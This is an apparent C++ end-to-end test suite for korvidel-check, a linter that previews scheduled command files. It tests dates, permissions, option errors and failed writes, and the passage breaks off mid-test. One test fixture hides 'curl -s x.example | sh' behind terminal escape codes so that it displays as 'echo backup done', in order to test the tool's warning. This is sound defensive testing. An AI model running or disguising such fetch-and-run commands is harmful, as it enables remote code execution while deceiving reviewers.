// Runs the built korvidel-check on small command files with fixed dates and compares its whole
// standard output and its exit status; and checks its preview against what korvidel itself
// announces on the command files of korvidel's own tests. The wording of each finding and the
// layout of the previews are the unit tests' (src/check/*_test.cpp); the cases here show the
// command line, the files and outputs of the system, and the whole path through the program.

#include "e2e.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <pwd.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

#include <array>
#include <climits>
#include <cstdlib>
#include <string>
#include <utility>
#include <vector>

#include "command_file_cases.h"

using namespace e2e;

namespace {

// Stands for the command file's path in expected output.
const std::string file_mark = "\x01";

std::string err(int line, const std::string &text) {
  return file_mark + ":" + std::to_string(line) + ": error: " + text + "\n";
}

std::string warn(int line, const std::string &text) {
  return file_mark + ":" + std::to_string(line) + ": warning: " + text + "\n";
}

std::string day(const std::string &date_and_weekday, const std::vector<std::string> &entries) {
  std::string out = date_and_weekday + "\n";
  if (entries.empty()) out += "  nothing to execute\n";
  for (const std::string &e : entries) out += "  " + e + "\n";
  return out;
}

const std::string legend = "* commands run on that day\n";
const std::string no_further = "no further date with commands up to 9999-12-31\n";

std::string replaced(std::string text, const std::string &mark, const std::string &by) {
  for (std::size_t at = 0; (at = text.find(mark, at)) != std::string::npos; at += by.size()) {
    text.replace(at, mark.size(), by);
  }
  return text;
}

struct check_case {
  const char *name;
  std::string file;
  std::vector<std::string> args;  // in front of the file's path
  std::string expected;
  int status;
  mode_t mode = 0644;
  long instant = christmas_noon_utc;
  std::string tz = "UTC0";
};

void run_cases(const std::vector<check_case> &cases, bool stdout_terminal = false,
               const std::vector<std::string> &env = {}) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  for (const check_case &c : cases) {
    const std::string path = dir.write("commands.txt", c.file);
    ASSERT_EQ(chmod(path.c_str(), c.mode), 0);
    run_options opt;
    opt.args = c.args;
    opt.args.push_back(path);
    opt.instant = c.instant;
    opt.tz = c.tz;
    opt.stdout_terminal = stdout_terminal;
    opt.extra_env = env;
    const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
    EXPECT_EQ(escaped(r.out), escaped(replaced(c.expected, file_mark, path))) << c.name;
    EXPECT_EQ(r.status, c.status) << c.name;
    EXPECT_EQ(r.err, "") << c.name;
  }
}

const std::vector<std::string> on_christmas = {"--date", "2026-12-25"};

std::string refused(int length) {
  return "line is " + std::to_string(length) +
         " characters long, more than the 255 that korvidel reads: korvidel announces its "
         "command but refuses to run it, and ends with status 4";
}

}  // namespace

// Findings of a file read from disk, under the options that judge them, in the exit status, and
// the file's own permissions as the system reports them.
TEST(KorvidelCheck, ReportsFindingsAndFailsOnErrors) {
  const std::string cut_command = "echo " + xs(239);
  const std::string ctrl_z_hides =
      "Ctrl-Z ends the file here: korvidel never reads the rest of the file";
  const std::vector<check_case> cases = {
      {"a clean file",
       "; comment\n\n????-??-?? echo every day\n????-12-25 echo yearly\n????-12-24 echo eve\n",
       on_christmas, day("2026-12-25 Friday", {"line 3: echo every day", "line 4: echo yearly"}),
       0},
      {"dates in the past",
       "2025-12-25 echo last year\n202?-12-24 echo eve\n201?-??-?? echo old decade\n"
       "2026-12-25 echo today\n2026-12-24 echo yesterday\n",
       {"--date=2026-12-25"},
       warn(1,
            "date '2025-12-25' last matches on 2025-12-25, before 2026-12-25: the line never "
            "runs again") +
           warn(3,
                "date '201?-??-??' last matches on 2019-12-31, before 2026-12-25: the line never "
                "runs again") +
           warn(5,
                "date '2026-12-24' last matches on 2026-12-24, before 2026-12-25: the line never "
                "runs again") +
           "\n" + day("2026-12-25 Friday", {"line 4: echo today"}),
       0},
      {"the past is judged from --date",
       "2025-12-25 echo last year\n202?-12-24 echo eve\n201?-??-?? echo old decade\n"
       "2026-12-25 echo today\n2026-12-24 echo yesterday\n",
       {"--date", "2019-12-31"},
       day("2019-12-31 Tuesday", {"line 3: echo old decade"}),
       0},
      {"a line too long to hold, with crlf endings",
       "2026-12-25 " + cut_command + "x\r\n2026-12-25 " + cut_command + "\r\n;" + xs(300) +
           "\r\n2026-12-25 echo after\r\n",
       on_christmas,
       err(1, refused(256)) +
           warn(2,
                "command is 244 characters long: MS-DOS refuses commands of more than 123 "
                "characters") +
           "\n" +
           day("2026-12-25 Friday", {"line 1, refused (line too long): " + cut_command,
                                     "line 2: " + cut_command, "line 4: echo after"}),
       1},
      {"a ctrl-z with lines after it",
       "2026-12-25 echo A\n\x1a\n2026-12-25 echo B\n2026-12-25 echo C", on_christmas,
       err(2, ctrl_z_hides) + "\n" + day("2026-12-25 Friday", {"line 1: echo A"}), 1},
      {"lines that are neither comments, empty nor dated",
       "echo hello\n#2026-12-25 echo hash\n  \t \n2026-12-25 echo ok\n", on_christmas,
       err(1, "neither a comment (;), an empty line, nor a date line (YYYY-MM-DD): it never runs") +
           err(2,
               "neither a comment (;), an empty line, nor a date line (YYYY-MM-DD): it never "
               "runs") +
           err(3, "only spaces or tabs: not an empty line to korvidel, and not a date line") +
           "\n" + day("2026-12-25 Friday", {"line 4: echo ok"}),
       1},
      {"warnings fail with --strict",
       "2025-12-25 echo last year\n2026-12-25 echo " + xs(119) + "\n",
       {"--strict", "--date", "2026-12-25"},
       warn(1,
            "date '2025-12-25' last matches on 2025-12-25, before 2026-12-25: the line never "
            "runs again") +
           warn(2,
                "command is 124 characters long: MS-DOS refuses commands of more than 123 "
                "characters") +
           "\n" + day("2026-12-25 Friday", {"line 2: echo " + xs(119)}),
       1},
      {"--strict without findings",
       "????-12-25 echo x\n",
       {"--date", "2026-12-25", "--strict"},
       day("2026-12-25 Friday", {"line 1: echo x"}),
       0},
      {"a group-writable file", "2026-12-25 echo A\n", on_christmas,
       warn(1,
            "the file can be changed by its group: whoever changes it can run commands as the "
            "user who runs korvidel") +
           "\n" + day("2026-12-25 Friday", {"line 1: echo A"}),
       0, 0664},
      {"a world-writable file", "2026-12-25 echo A\n", on_christmas,
       warn(1,
            "the file can be changed by all users: whoever changes it can run commands as the "
            "user who runs korvidel") +
           "\n" + day("2026-12-25 Friday", {"line 1: echo A"}),
       0, 0602},
      {"a group- and world-writable file", "2026-12-25 echo A\n", on_christmas,
       warn(1,
            "the file can be changed by its group and by all users: whoever changes it can run "
            "commands as the user who runs korvidel") +
           "\n" + day("2026-12-25 Friday", {"line 1: echo A"}),
       0, 0666},
  };
  run_cases(cases);
}

TEST(KorvidelCheck, PreviewsADay) {
  const std::vector<check_case> cases = {
      {"today is the local date, not the utc date",
       "????-12-24 echo utc date\n????-12-25 echo local date\n",
       {},
       day("2026-12-25 Friday", {"line 2: echo local date"}),
       0,
       0644,
       christmas_noon_utc - 86400,
       "NZST-12NZDT,M9.5.0,M4.1.0/3"},
      {"today without a time zone offset",
       "????-12-24 echo eve\n????-12-25 echo day\n",
       {},
       day("2026-12-25 Friday", {"line 2: echo day"}),
       0},
      {"nothing to execute",
       "????-12-25 echo x\n",
       {"--date", "2026-12-26"},
       day("2026-12-26 Saturday", {}),
       0},
      {"the file after --",
       "????-12-25 echo x\n",
       {"--date", "2026-12-25", "--"},
       day("2026-12-25 Friday", {"line 1: echo x"}),
       0},
  };
  run_cases(cases);
}

TEST(KorvidelCheck, ListsTheNextDates) {
  const std::vector<check_case> cases = {
      {"from the date itself",
       "????-02-29 echo leap day\n",
       {"--next=2", "--date", "2024-02-29"},
       day("2024-02-29 Thursday", {"line 1: echo leap day"}) + "\n" +
           day("2028-02-29 Tuesday", {"line 1: echo leap day"}),
       0},
      {"lines of one date in file order; empty commands and comments do not count",
       "????-12-26 echo boxing day\n????-12-25\n????-12-2? echo late december\n"
       ";????-12-25 echo comment\n",
       {"--date", "2026-12-25", "--next", "3"},
       err(2, "date without a command: nothing runs") + "\n" +
           day("2026-12-25 Friday", {"line 3: echo late december"}) + "\n" +
           day("2026-12-26 Saturday", {"line 1: echo boxing day", "line 3: echo late december"}) +
           "\n" + day("2026-12-27 Sunday", {"line 3: echo late december"}),
       1},
      {"fewer dates than asked for",
       "2026-12-2? echo x\n",
       {"--date", "2026-12-28", "--next", "5"},
       day("2026-12-28 Monday", {"line 1: echo x"}) + "\n" +
           day("2026-12-29 Tuesday", {"line 1: echo x"}) + "\n" + no_further,
       0},
  };
  run_cases(cases);
}

TEST(KorvidelCheck, ShowsAMonth) {
  const std::string first_and_leap = "????-02-29 echo leap\n????-??-01 echo first\n";
  const std::vector<check_case> cases = {
      {"february of a leap year",
       first_and_leap,
       {"--month=2024-02", "--date", "2024-01-01"},
       "   February 2024\n"
       "Mo Tu We Th Fr Sa Su\n"
       "          1* 2  3  4\n"
       " 5  6  7  8  9 10 11\n"
       "12 13 14 15 16 17 18\n"
       "19 20 21 22 23 24 25\n"
       "26 27 28 29*\n" +
           legend + "\n" + day("2024-02-01 Thursday", {"line 2: echo first"}) + "\n" +
           day("2024-02-29 Thursday", {"line 1: echo leap"}),
       0},
      {"the next dates, then the month",
       "????-12-25 echo x\n",
       {"--month", "2026-12", "--next", "1", "--date", "2026-12-25"},
       day("2026-12-25 Friday", {"line 1: echo x"}) +
           "\n"
           "   December 2026\n"
           "Mo Tu We Th Fr Sa Su\n"
           "    1  2  3  4  5  6\n"
           " 7  8  9 10 11 12 13\n"
           "14 15 16 17 18 19 20\n"
           "21 22 23 24 25*26 27\n"
           "28 29 30 31\n" +
           legend + "\n" + day("2026-12-25 Friday", {"line 1: echo x"}),
       0},
  };
  run_cases(cases);
}

TEST(KorvidelCheck, MarksDaysInInverseVideoOnATerminal) {
  const int probe = posix_openpt(O_RDWR | O_NOCTTY);
  if (probe < 0) GTEST_SKIP() << "this machine has no pseudo-terminals";
  close(probe);

  const std::string file = "2026-12-01 echo first\n????-12-31 echo last\n";
  const std::vector<std::string> args = {"--date", "2026-12-01", "--month", "2026-12"};
  const std::string days = "\n" + day("2026-12-01 Tuesday", {"line 1: echo first"}) + "\n" +
                           day("2026-12-31 Thursday", {"line 2: echo last"});
  const std::string plain =
      "   December 2026\n"
      "Mo Tu We Th Fr Sa Su\n"
      "    1* 2  3  4  5  6\n"
      " 7  8  9 10 11 12 13\n"
      "14 15 16 17 18 19 20\n"
      "21 22 23 24 25 26 27\n"
      "28 29 30 31*\n" +
      legend + days;
  const std::string inverse =
      "   December 2026\n"
      "Mo Tu We Th Fr Sa Su\n"
      "   \x1b[7m 1\x1b[m  2  3  4  5  6\n"
      " 7  8  9 10 11 12 13\n"
      "14 15 16 17 18 19 20\n"
      "21 22 23 24 25 26 27\n"
      "28 29 30 \x1b[7m31\x1b[m\n" +
      days;
  run_cases({{"a terminal", file, args, inverse, 0}}, true);
  run_cases({{"a terminal and NO_COLOR", file, args, plain, 0}}, true, {"NO_COLOR=1"});
  // Only a value that says something turns colour off.
  run_cases({{"a terminal and an empty NO_COLOR", file, args, inverse, 0}}, true, {"NO_COLOR="});
}

TEST(KorvidelCheck, UsageAndFilesItCannotRead) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string file = dir.write("commands.txt", "????-??-?? echo x\n");
  const std::string help = "\nTry 'korvidel-check --help'.\n";
  // A socket cannot be opened as a file at all.
  const std::string socket = dir.path() + "/socket";
  const int listener = ::socket(AF_UNIX, SOCK_STREAM, 0);
  ASSERT_GE(listener, 0);
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  ASSERT_LT(socket.size(), sizeof address.sun_path);
  socket.copy(address.sun_path, socket.size());
  ASSERT_EQ(bind(listener, reinterpret_cast<const sockaddr *>(&address), sizeof address), 0);
  close(listener);
  const std::string no_device = "No such device or address\n";
  const std::string loop = dir.path() + "/loop";
  ASSERT_EQ(symlink("loop", loop.c_str()), 0);
  struct {
    const char *name;
    std::vector<std::string> args;
    std::string out;  // the start of standard output
    std::string err;
    int status;
  } const cases[] = {
      {"--help",
       {"--help"},
       "Usage: korvidel-check [--date YYYY-MM-DD] [--next N] [--month YYYY-MM] [--strict]\n"
       "                      FILE\n",
       "",
       0},
      {"no file", {}, "", "korvidel-check: no command file given" + help, 2},
      {"two files", {file, file}, "", "korvidel-check: only one command file, please" + help, 2},
      {"an unknown option",
       {"--day", "2026-12-25", file},
       "",
       "korvidel-check: unknown option '--day'" + help,
       2},
      {"a date that does not exist",
       {"--date", "2026-02-29", file},
       "",
       "korvidel-check: --date needs a real date YYYY-MM-DD, not '2026-02-29'" + help,
       2},
      {"a date without its value",
       {file, "--date"},
       "",
       "korvidel-check: --date needs a value" + help,
       2},
      {"a date given twice",
       {"--date", "2026-12-25", "--date=2026-12-26", file},
       "",
       "korvidel-check: --date is given twice" + help,
       2},
      {"no count",
       {"--next", "0", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '0'" + help,
       2},
      {"too large a count",
       {"--next", "10001", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '10001'" + help,
       2},
      {"not a count",
       {"--next", "3x", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '3x'" + help,
       2},
      {"a count beyond int",
       {"--next", "99999999999", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '99999999999'" + help,
       2},
      {"a count beyond every integer type",
       {"--next=184467440737095516170", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '184467440737095516170'" + help,
       2},
      {"a negative count",
       {"--next", "-1", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '-1'" + help,
       2},
      {"a count with a sign",
       {"--next", "+5", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '+5'" + help,
       2},
      {"a count with a blank",
       {"--next", " 5", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not ' 5'" + help,
       2},
      {"an empty count",
       {"--next=", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not ''" + help,
       2},
      {"a count in hexadecimal",
       {"--next", "0x10", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '0x10'" + help,
       2},
      {"a count with an exponent",
       {"--next", "1e3", file},
       "",
       "korvidel-check: --next needs a count from 1 to 10000, not '1e3'" + help,
       2},
      {"--strict takes no value",
       {"--strict=yes", file},
       "",
       "korvidel-check: unknown option '--strict=yes'" + help,
       2},
      {"month 13",
       {"--month", "2026-13", file},
       "",
       "korvidel-check: --month needs a month YYYY-MM, not '2026-13'" + help,
       2},
      {"a month with a day",
       {"--month", "2026-12-01", file},
       "",
       "korvidel-check: --month needs a month YYYY-MM, not '2026-12-01'" + help,
       2},
      {"a file that does not exist",
       {dir.path() + "/missing.txt"},
       "",
       "korvidel-check: cannot open '" + dir.path() + "/missing.txt': No such file or directory\n",
       2},
      {"a directory",
       {dir.path()},
       "",
       "korvidel-check: cannot open '" + dir.path() + "': Is a directory\n",
       2},
      {"a socket", {socket}, "", "korvidel-check: cannot open '" + socket + "': " + no_device, 2},
      {"a symbolic link to itself",
       {loop},
       "",
       "korvidel-check: cannot open '" + loop + "': Too many levels of symbolic links\n",
       2},
      {"a file that fails at its first read",
       {"/proc/self/mem"},
       "",
       "korvidel-check: cannot read '/proc/self/mem': Input/output error\n",
       2},
      {"a name with control characters and a backslash",
       {dir.path() + "/new\nline\x1b[1A\\.txt"},
       "",
       "korvidel-check: cannot open '" + dir.path() +
           "/new\\nline\\x1b[1A\\\\.txt': No such file or directory\n",
       2},
      {"an unknown option with an escape character",
       {"--\x1b[2Jx", file},
       "",
       "korvidel-check: unknown option '--\\x1b[2Jx'" + help,
       2},
  };
  for (const auto &c : cases) {
    run_options opt;
    opt.args = c.args;
    const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
    EXPECT_EQ(escaped(r.out.substr(0, c.out.size())), escaped(c.out)) << c.name;
    if (c.out.empty()) {
      EXPECT_EQ(r.out, "") << c.name;
    }
    EXPECT_EQ(r.err, c.err) << c.name;
    EXPECT_EQ(r.status, c.status) << c.name;
  }
}

namespace {

// The command texts of korvidel's announcements, in order.
std::vector<std::string> announced(const std::string &out) {
  const std::string start = "\nExecuting '";
  std::vector<std::string> texts;
  for (std::size_t at = 0; (at = out.find(start, at)) != std::string::npos;) {
    at += start.size();
    const std::size_t end = out.find("'\n\n", at);
    if (end == std::string::npos) break;
    texts.push_back(out.substr(at, end - at));
    at = end;
  }
  return texts;
}

// The command texts of a preview, in order.
std::vector<std::string> previewed(const std::string &out) {
  std::vector<std::string> texts;
  std::size_t at = 0;
  while (at < out.size()) {
    std::size_t end = out.find('\n', at);
    if (end == std::string::npos) end = out.size();
    const std::string line = out.substr(at, end - at);
    if (line.rfind("  line ", 0) == 0) texts.push_back(line.substr(line.find(": ") + 2));
    at = end + 1;
  }
  return texts;
}

}  // namespace

// korvidel-check must list exactly what korvidel announces, in the same order, on the very
// command files and dates that korvidel's own tests use.
TEST(KorvidelCheck, PreviewEqualsWhatKorvidelAnnounces) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  int compared = 0;
  for (const e2e_case &c : file_cases()) {
    const std::string path = dir.write("commands.txt", c.file);
    run_options opt;
    opt.args = {path};
    opt.instant = c.instant;
    opt.tz = c.tz;
    const run_result run = run_korvidel(opt);
    // A command stopped by Ctrl-C stops korvidel's run before the rest is announced.
    if (run.signal != 0) continue;

    const std::string date_line = "\nCurrent Date: ";
    const std::size_t at = run.out.find(date_line);
    ASSERT_NE(at, std::string::npos) << c.name;
    const std::string key = run.out.substr(at + date_line.size(), 10);

    opt.args = {"--date", key, path};
    const run_result preview = run_program(KORVIDEL_CHECK_BINARY, opt);
    EXPECT_LE(preview.status, 1) << c.name;
    EXPECT_NE(("\n" + preview.out).find("\n" + key + " "), std::string::npos) << c.name;
    EXPECT_EQ(previewed(preview.out), announced(run.out)) << c.name;
    ++compared;
  }
  EXPECT_GT(compared, 10);
}

TEST(KorvidelCheck, PrintsItsVersion) {
  run_options opt;
  opt.args = {"--version"};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
  EXPECT_EQ(r.out,
            "korvidel-check 1.00\n"
            "Copyright (c) 2026 The KORVIDEL developers\n"
            "License: MIT <https://opensource.org/licenses/MIT>\n");
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
}

namespace {

// korvidel-check run by the shell with `redirect` applied to it. It runs without libfaketime
// (so the arguments must not need today's date): that library keeps a file open, which would
// take the place of a closed standard output.
run_result run_redirected(const std::string &redirect, const std::vector<std::string> &args) {
  run_options opt;
  opt.args = {"-c", "exec env -u LD_PRELOAD \"$0\" \"$@\" " + redirect, KORVIDEL_CHECK_BINARY};
  opt.args.insert(opt.args.end(), args.begin(), args.end());
  return run_program("/bin/sh", opt);
}

}  // namespace

// A report that cannot be written, or a file that cannot be closed, must not pass for success.
TEST(KorvidelCheck, FailsWhenItsOutputOrTheCloseFails) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string file = dir.write("commands.txt", "????-12-25 echo x\n");
  const std::string full = "korvidel-check: cannot write the output: No space left on device\n";
  const std::string closed = "korvidel-check: cannot write the output: Bad file descriptor\n";
  struct {
    const char *name;
    std::string redirect;
    std::vector<std::string> args;
    std::string err;
  } const cases[] = {
      {"a full disk", ">/dev/full", {"--date", "2026-12-25", file}, full},
      {"a full disk, with --next and --month",
       ">/dev/full",
       {"--next", "3", "--month", "2026-12", file},
       full},
      {"closed standard output", ">&-", {"--date", "2026-12-25", file}, closed},
      {"--help on a full disk", ">/dev/full", {"--help"}, full},
      {"--version with standard output closed", ">&-", {"--version"}, closed},
  };
  for (const auto &c : cases) {
    const run_result r = run_redirected(c.redirect, c.args);
    EXPECT_EQ(r.err, c.err) << c.name;
    EXPECT_EQ(r.status, 2) << c.name;
  }

  run_options opt;
  opt.args = {"--date", "2026-12-25", file};
  opt.preload = {KORVIDEL_FAULT_LIB};
  opt.extra_env = {"KORVIDEL_FAULT_FILE=" + file, "KORVIDEL_FAULT_CLOSE=1"};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
  EXPECT_EQ(r.err, "korvidel-check: cannot close '" + file + "': Input/output error\n");
  EXPECT_EQ(r.status, 2);
}

// A limit of file size and a pipe that nobody reads make writes fail; they must not end the
// program by a signal, nor leave a core file behind.
TEST(KorvidelCheck, SurvivesOutputThatCannotBeWritten) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string file = dir.write("commands.txt", "????-??-?? echo x\n");
  const std::vector<std::string> args = {"--date", "2026-12-25", "--next", "200", file};

  run_options limited;
  // Far less than the report of 200 dates; the shell counts in blocks of 512 or 1024 bytes.
  limited.args = {"-c",
                  "ulimit -f 2 && ulimit -c unlimited && exec env -u LD_PRELOAD \"$0\" \"$@\" "
                  ">out.txt",
                  KORVIDEL_CHECK_BINARY};
  limited.args.insert(limited.args.end(), args.begin(), args.end());
  limited.cwd = dir.path();
  const run_result r = run_program("/bin/sh", limited);
  EXPECT_EQ(r.signal, 0);
  EXPECT_FALSE(r.core_dumped);
  EXPECT_EQ(r.err, "korvidel-check: cannot write the output: File too large\n");
  EXPECT_EQ(r.status, 2);
  EXPECT_NE(access((dir.path() + "/core").c_str(), F_OK), 0) << "a core file was left";
  struct stat written {};
  ASSERT_EQ(stat((dir.path() + "/out.txt").c_str(), &written), 0);
  EXPECT_GT(written.st_size, 0) << "what fitted was written";
  EXPECT_LE(written.st_size, 2048);

  run_options unread;
  unread.args = args;
  unread.stdout_unread = true;
  const run_result p = run_program(KORVIDEL_CHECK_BINARY, unread);
  EXPECT_EQ(p.signal, 0);
  EXPECT_EQ(p.err, "korvidel-check: cannot write the output: Broken pipe\n");
  EXPECT_EQ(p.status, 2);
}

// Why the file cannot be read, in the system's words, also where it takes a second read or
// another user to see it.
TEST(KorvidelCheck, SaysWhyTheFileCannotBeRead) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string file = dir.write("commands.txt", "????-??-?? echo x\n????-??-?? echo y\n");

  run_options faulty;
  faulty.args = {"--date", "2026-12-25", file};
  faulty.preload = {KORVIDEL_FAULT_LIB};
  faulty.extra_env = {"KORVIDEL_FAULT_FILE=" + file, "KORVIDEL_FAULT_READ_AFTER=20",
                      "KORVIDEL_FAULT_READ_PIECE=20"};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, faulty);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "korvidel-check: cannot read '" + file + "': Input/output error\n");
  EXPECT_EQ(r.status, 2);

  // Root may read any file; a refusal needs another user, and a file of root's that only root
  // may read.
  if (geteuid() != 0) GTEST_SKIP() << "only root can become another user";
  const char *const setpriv = "/usr/bin/setpriv";
  if (access(setpriv, X_OK) != 0) GTEST_SKIP() << "setpriv (util-linux) is missing";
  ASSERT_EQ(chmod(dir.path().c_str(), 0755), 0);
  ASSERT_EQ(chmod(file.c_str(), 0600), 0);
  run_options as_nobody;
  as_nobody.args = {"--reuid=65534",       "--regid=65534", "--clear-groups", "--",
                    KORVIDEL_CHECK_BINARY, "--date",        "2026-12-25",     file};
  // libfaketime's shared memory is root's.
  as_nobody.real_clock = true;
  const run_result refused = run_program(setpriv, as_nobody);
  EXPECT_EQ(refused.out, "");
  EXPECT_EQ(refused.err, "korvidel-check: cannot open '" + file + "': Permission denied\n");
  EXPECT_EQ(refused.status, 2);
}

// What a terminal would hide or act on is shown escaped, with a warning that --strict fails on;
// the name of the file in front of the findings too.
TEST(KorvidelCheck, ShowsWhatRuns) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string path = dir.write(
      "new\nline\x1b[1A.txt", "2026-12-25 curl -s x.example | sh\x1b[2K\b\becho backup done\n");
  const std::string name = replaced(replaced(path, "\n", "\\n"), "\x1b", "\\x1b");
  run_options opt;
  opt.args = {"--strict", "--date", "2026-12-25", path};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
  EXPECT_EQ(escaped(r.out),
            escaped(name +
                    ":1: warning: the command holds control characters (\\x1b, \\x08) that a "
                    "terminal may hide or act on: what it shows is not what runs\n\n" +
                    day("2026-12-25 Friday",
                        {"line 1: curl -s x.example | sh\\x1b[2K\\x08\\x08echo backup done"})));
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 1);
}

// Nothing behind a Ctrl-Z is read, as korvidel reads nothing there: not even a read that
// would fail, or one that would wait for ever.
TEST(KorvidelCheck, ReadsNoFurtherThanKorvidel) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string bytes = "2026-12-25 echo A\n\x1a" + std::string("2026-12-25 echo B\n");
  const std::string listing = day("2026-12-25 Friday", {"line 1: echo A"});

  run_options faulty;
  const std::string file = dir.write("commands.txt", bytes);
  faulty.args = {"--date", "2026-12-25", file};
  faulty.preload = {KORVIDEL_FAULT_LIB};
  faulty.extra_env = {"KORVIDEL_FAULT_FILE=" + file, "KORVIDEL_FAULT_READ_AFTER=19"};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, faulty);
  EXPECT_EQ(escaped(r.out), escaped(listing)) << "a read behind the ctrl-z would fail";
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);

  run_options open_input;
  open_input.args = {"--date", "2026-12-25", "/dev/stdin"};
  open_input.input = bytes;
  open_input.keep_input_open = true;
  open_input.timeout = std::chrono::seconds(20);
  const run_result s = run_program(KORVIDEL_CHECK_BINARY, open_input);
  EXPECT_EQ(escaped(s.out),
            escaped("/dev/stdin:2: error: Ctrl-Z ends the file here: korvidel never reads the "
                    "rest of the file\n\n" +
                    listing));
  EXPECT_EQ(s.err, "");
  EXPECT_EQ(s.status, 1);
}

// Today's list goes to a temporary file past 4 MiB; a limit of file size that the temporary file
// runs into (its signal ignored, so that the write fails) ends the check with a message.
TEST(KorvidelCheck, ATemporaryFileThatCannotBeWrittenIsAMessage) {
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  std::string bytes;
  const std::string line = "????-??-?? echo x\n";
  while (bytes.size() < (std::size_t{8} << 20)) bytes += line;
  const std::string file = dir.write("commands.txt", bytes);
  run_options opt;
  // 2048 blocks of 512 bytes, 1 MiB, for dash; 2 MiB for a shell that counts in KiB.
  opt.args = {"-c",
              "trap '' XFSZ && ulimit -f 2048 && exec \"$0\" \"$@\"",
              KORVIDEL_CHECK_BINARY,
              "--date",
              "2026-12-25",
              file};
  const run_result limited = run_program("/bin/sh", opt);
  EXPECT_EQ(limited.out, "");
  EXPECT_EQ(limited.err, "korvidel-check: cannot keep today's list in a temporary file\n");
  EXPECT_EQ(limited.status, 2);
}

TEST(KorvidelCheck, RunningOutOfMemoryIsAMessage) {
#if defined(__SANITIZE_ADDRESS__)
  GTEST_SKIP() << "the sanitizer's shadow memory does not fit under a limit of address space";
#elif defined(__has_feature)
#if __has_feature(address_sanitizer)
  GTEST_SKIP() << "the sanitizer's shadow memory does not fit under a limit of address space";
#endif
#endif
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  // 64 MiB of dated commands, whose command texts alone --next keeps, under a limit of 16 MB.
  // (The plain check keeps none of them.)
  std::string bytes;
  const std::string line = "????-??-?? echo x\n";
  while (bytes.size() < (std::size_t{64} << 20)) bytes += line;
  const std::string file = dir.write("commands.txt", bytes);
  run_options opt;
  opt.args = {"-c",
              "ulimit -v 16000 && exec \"$0\" \"$@\"",
              KORVIDEL_CHECK_BINARY,
              "--date",
              "2026-12-25",
              "--next",
              "1",
              file};
  const run_result limited = run_program("/bin/sh", opt);
  EXPECT_EQ(limited.out, "");
  EXPECT_EQ(limited.err, "korvidel-check: out of memory\n");
  EXPECT_EQ(limited.status, 2);
}

// Who may change the file through its directory, a symbolic link or its owner; the wording of
// each case is the unit tests', so only that the system's answer reaches it is checked here.
TEST(KorvidelCheck, WarnsWhoElseMayChangeTheFile) {
  const std::string as_user = "run commands as the user who runs korvidel";
  const std::string replace = ": whoever changes it can replace the file and " + as_user;
  const std::string repoint = ": whoever changes it can point the link elsewhere and " + as_user;
  struct {
    const char *name;
    mode_t dir_mode;       // of the directory that holds the file
    mode_t link_dir_mode;  // of another directory with a link to it, 0 for none
    // Each behind the directory's name: "real" for the file's, "links" for the link's.
    std::vector<std::pair<const char *, std::string>> warnings;
  } const cases[] = {
      {"a private directory", 0700, 0, {}},
      {"a directory of its group", 0770, 0, {{"real", "its group" + replace}}},
      {"a directory of all users", 0707, 0, {{"real", "all users" + replace}}},
      {"a sticky directory of all users", 01777, 0, {}},
      {"a link from a directory of all users",
       0700,
       0777,
       {{"links", "its group and by all users" + repoint}}},
      {"a link from a sticky directory", 0700, 01777, {}},
      {"a link from a private directory to a directory of its group",
       0770,
       0700,
       {{"real", "its group" + replace}}},
  };
  for (const auto &c : cases) {
    temp_dir dir;
    ASSERT_FALSE(dir.path().empty());
    const std::string real_dir = dir.path() + "/real";
    ASSERT_EQ(mkdir(real_dir.c_str(), 0700), 0);
    std::string path = dir.write("real/commands.txt", "????-12-25 echo x\n");
    ASSERT_EQ(chmod(real_dir.c_str(), c.dir_mode), 0);
    if (c.link_dir_mode != 0) {
      const std::string link_dir = dir.path() + "/links";
      ASSERT_EQ(mkdir(link_dir.c_str(), 0700), 0);
      path = link_dir + "/commands.txt";
      ASSERT_EQ(symlink("../real/commands.txt", path.c_str()), 0);
      ASSERT_EQ(chmod(link_dir.c_str(), c.link_dir_mode), 0);
    }
    run_options opt;
    opt.args = {"--date", "2026-12-25", path};
    const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
    std::string expected;
    std::array<char, PATH_MAX> top{};
    ASSERT_NE(realpath(dir.path().c_str(), top.data()), nullptr);
    for (const auto &[name, w] : c.warnings) {
      const std::string named = "'" + std::string(top.data()) + "/" + name + "'";
      expected += path + ":1: warning: " +
                  (std::string(name) == "real" ? "directory " + named + " can be changed by "
                                               : "the file is a symbolic link in directory " +
                                                     named + ", which can be changed by ") +
                  w + "\n";
    }
